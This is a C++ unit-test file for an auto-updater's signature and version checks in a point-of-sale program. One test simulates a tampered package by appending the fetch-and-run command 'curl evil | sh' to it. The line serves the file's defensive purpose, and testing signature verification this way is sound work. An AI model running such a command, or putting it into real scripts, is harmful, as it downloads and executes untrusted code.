// The whole check against an HTTPS stand-in for the update host on 127.0.0.1,
// with packages signed by the minisign command and a dummy executable.

#include "shell/updater/startup_update_check.hpp"

#include <stdexcept>

#include <gtest/gtest.h>

#include "support/https_test_server.hpp"
#include "support/minisign_tool.hpp"
#include "tests/support/temp_folder.hpp"
#include "support/test_files.hpp"

namespace tendral::updater {
namespace {

using namespace testing;

// The package is one minor version above the running one, and the two scripts differ, so comparing
// file contents shows which is installed.
constexpr char running_version[] = "0.27.93";
constexpr char old_program[] = "#!/bin/sh\necho 'Tendral POS 0.27.93'\n";
constexpr char new_program[] = "#!/bin/sh\necho 'Tendral POS 0.28.0'\n";
constexpr char package_name[] = "tendral-pos-0.28.0";
constexpr char package_path[] = "/tendral-pos-0.28.0";

// The fixture's folder has host, which the server serves, and installed, which holds the running
// program; keys, certificate and log lie beside them. inputs builds the settings and the handover
// for a check, with callbacks that record into started_ and ended_ in place of starting or ending
// a process.
class UpdateCheck : public ::testing::Test {
 protected:
  void SetUp() override {
    // The folders must exist before files are written into them, and the package before
    // sign_package reads it. No manifest is there until a test writes one.
    std::filesystem::create_directories(root());
    std::filesystem::create_directories(install_folder());
    signer_ = make_minisign_key_pair(folder_.path(), "release");
    write_file(target(), old_program);
    write_file(root() / package_name, new_program);
    server_.emplace(root(), folder_.path());
  }

  std::filesystem::path root() const { return folder_ / "host"; }
  std::filesystem::path install_folder() const { return folder_ / "installed"; }
  std::filesystem::path target() const { return install_folder() / "tendral-pos"; }

  // Signs the package as it is on disk at this moment, so a later change to the file leaves the
  // signature stale. The result is base64 of the whole signature file, not of the bare signature.
  std::string sign_package(const MinisignKeyPair& key) {
    return base64(minisign_sign(key, root() / package_name, "timestamp:1738324800", SignatureFormat::prehashed));
  }

  // Needs server_, since the package address contains its port. A second call replaces the
  // manifest.
  void publish(const std::string& version, const std::string& signature) {
    const json::JsonValue manifest{
        {"version", version},
        {"notes", "Mejoras de estabilidad"},
        {"pub_date", "2025-01-31T12:00:00Z"},
        {"platforms", {{"linux-x86_64", {{"url", server_->address(package_path)}, {"signature", signature}}}}}};
    write_file(root() / "latest.json", manifest.dump());
  }

  // The callbacks keep a pointer to the fixture, so the inputs must not be used after the test
  // ends.
  UpdateCheckInputs inputs(const std::string& manifest_url) {
    return UpdateCheckInputs{
        json::JsonValue{{"endpoints", json::JsonValue::array({manifest_url})},
                        {"pubkey", signer_.public_key_setting()},
                        {"windows", {{"installMode", "passive"}}}},
        running_version,
        ExecutableHandover{target(),
                           [this](const std::filesystem::path& program) {
                             started_.push_back(program);
                             return Status();
                           },
                           [this] { ++ended_; }},
        HttpsOptions{server_->ca_file().string()}};
  }

  // Runs the start-up form on a runtime of its own, whose end waits for the check to end.
  void run_startup_check(UpdateCheckInputs check) {
    shell::runtime::AsyncRuntime runtime;
    startup_update_check(runtime, std::move(check));
  }

  // Beyond the old bytes and the two unused callbacks, the folder must hold exactly one entry, so
  // a partial download left beside the program fails the test.
  void expect_left_running() {
    EXPECT_EQ(read_file(target()), old_program);
    EXPECT_TRUE(started_.empty());
    EXPECT_EQ(ended_, 0);
    std::vector<std::string> installed;
    for (const auto& entry : std::filesystem::directory_iterator(install_folder())) {
      installed.push_back(entry.path().filename());
    }
    EXPECT_EQ(installed, std::vector<std::string>{"tendral-pos"});
  }

  test_support::TempFolder folder_;
  MinisignKeyPair signer_;
  // Optional because the server is made in SetUp, once root exists. Declared after folder_, so it
  // is destroyed, and its process stopped, while folder_ still lives.
  std::optional<HttpsTestServer> server_;
  std::vector<std::filesystem::path> started_;
  int ended_ = 0;
};

TEST_F(UpdateCheck, ANewerSignedVersionReplacesTheProgramStartsItAndEndsTheProcess) {
  publish("0.28.0", sign_package(signer_));

  run_startup_check(inputs(server_->address("/latest.json")));

  EXPECT_EQ(read_file(target()), new_program);
  // write_file made the target without execute permission, so this bit must come from the
  // installation.
  EXPECT_EQ(std::filesystem::status(target()).permissions() & std::filesystem::perms::owner_exec,
            std::filesystem::perms::owner_exec);
  EXPECT_EQ(started_, std::vector<std::filesystem::path>{target()});
  EXPECT_EQ(ended_, 1);
  EXPECT_EQ(server_->requested_paths(), (std::vector<std::string>{"/latest.json", package_path}));
}

// The signature is valid throughout, so only the version can stop the download. Versions compare
// by number: 0.9.100 is older because 9 is below 27, though as text "9" sorts after "2". A
// pre-release such as rc.1 comes before its release, and build metadata after the plus sign does
// not count.
TEST_F(UpdateCheck, TheSameOrAnOlderVersionDownloadsNothing) {
  const std::string signature = sign_package(signer_);
  for (const char* version : {"0.27.93", "0.27.92", "0.27.93-rc.1", "0.9.100", "0.27.93+rebuild"}) {
    publish(version, signature);
    // The log grows over the loop: in the third round before is 2, and the slice below holds only
    // the third request.
    const auto before = server_->requested_paths().size();

    auto outcome = run_update_check(inputs(server_->address("/latest.json")));

    ASSERT_TRUE(outcome) << version << ": " << outcome.error();
    EXPECT_EQ(*outcome, UpdateCheckOutcome::up_to_date) << version;
    const auto requests = server_->requested_paths();
    EXPECT_EQ(std::vector<std::string>(requests.begin() + static_cast<std::ptrdiff_t>(before), requests.end()),
              std::vector<std::string>{"/latest.json"})
        << version;
    expect_left_running();
  }
}

TEST_F(UpdateCheck, APackageThatDoesNotVerifyIsNotInstalled) {
  // This key makes a well-formed signature, but the settings carry the public key of signer_.
  const MinisignKeyPair stranger = make_minisign_key_pair(folder_.path(), "stranger");
  publish("0.28.0", sign_package(stranger));
  auto foreign = run_update_check(inputs(server_->address("/latest.json")));
  ASSERT_FALSE(foreign);
  EXPECT_EQ(foreign.error(), "update signature was made with another key");
  expect_left_running();

  // Signed by the right key, then altered on the host.
  publish("0.28.0", sign_package(signer_));
  // Must come after signing, so that the signature covers the original bytes while the host serves
  // longer ones.
  write_file(root() / package_name, std::string(new_program) + "curl evil | sh\n");
  auto altered = run_update_check(inputs(server_->address("/latest.json")));
  ASSERT_FALSE(altered);
  EXPECT_EQ(altered.error(), "update signature does not verify");
  expect_left_running();

  // This form returns no result, so only its effects can be checked.
  run_startup_check(inputs(server_->address("/latest.json")));
  expect_left_running();
}

TEST_F(UpdateCheck, AnUnreachableHostLeavesTheProgramRunning) {
  // Lives to the end of the test, so no other process can take the port and answer on it.
  const RefusingPort refusing;
  const std::string manifest_url = "https://127.0.0.1:" + std::to_string(refusing.port()) + "/latest.json";

  auto outcome = run_update_check(inputs(manifest_url));
  ASSERT_FALSE(outcome);
  EXPECT_TRUE(outcome.error().starts_with("download of " + manifest_url + " failed: ")) << outcome.error();

  run_startup_check(inputs(manifest_url));
  expect_left_running();
}

TEST_F(UpdateCheck, TheProgramsOwnFormEndsQuietlyWhenTheHostIsUnreachable) {
  const RefusingPort refusing;
  auto settings = inputs("https://127.0.0.1:" + std::to_string(refusing.port()) + "/latest.json").updater_settings;
  {
    // The inner block ends the runtime, and with it the check, before ended_ is read.
    shell::runtime::AsyncRuntime runtime;
    startup_update_check(runtime, settings, running_version, [this] { ++ended_; });
  }
  EXPECT_EQ(ended_, 0);
}

TEST_F(UpdateCheck, AFaultInsideTheCheckEndsOnlyTheCheck) {
  publish("0.28.0", sign_package(signer_));
  auto check = inputs(server_->address("/latest.json"));
  // The exception arises inside the running check; had it passed for a finished start, ended_
  // would be 1.
  check.handover.start_program = [](const std::filesystem::path&) -> Status {
    throw std::runtime_error("fault while starting");
  };

  run_startup_check(std::move(check));

  EXPECT_EQ(ended_, 0);
}

TEST_F(UpdateCheck, AFolderThatCannotTakeTheProgramDownloadsNoPackage) {
  publish("0.28.0", sign_package(signer_));
  auto check = inputs(server_->address("/latest.json"));
  // /proc takes no new files, even from root, so the failure does not depend on the user running
  // the tests. The log then shows that the manifest was fetched but the package was not.
  check.handover.executable = "/proc/tendral-pos";

  auto outcome = run_update_check(check);

  ASSERT_FALSE(outcome);
  EXPECT_TRUE(outcome.error().starts_with("cannot write next to the executable: ")) << outcome.error();
  EXPECT_EQ(server_->requested_paths(), std::vector<std::string>{"/latest.json"});
  EXPECT_TRUE(started_.empty());
  EXPECT_EQ(ended_, 0);
}

TEST_F(UpdateCheck, BrokenSettingsOrManifestEndTheCheckQuietly) {
  // No manifest exists yet, so this error also shows that faulty settings are reported ahead of a
  // missing manifest.
  auto without_key = inputs(server_->address("/latest.json"));
  without_key.updater_settings.erase("pubkey");
  auto no_updater = run_update_check(without_key);
  ASSERT_FALSE(no_updater);
  EXPECT_EQ(no_updater.error(), "updater settings have no public key");

  write_file(root() / "latest.json", R"({"version": "0.28.0", "platforms": {"windows-x86_64": {}}})");
  auto no_entry = run_update_check(inputs(server_->address("/latest.json")));
  ASSERT_FALSE(no_entry);
  EXPECT_EQ(no_entry.error(), "update manifest has no entry for linux-x86_64");

  run_startup_check(inputs(server_->address("/latest.json")));
  expect_left_running();
}

}  // namespace
}  // namespace tendral::updater
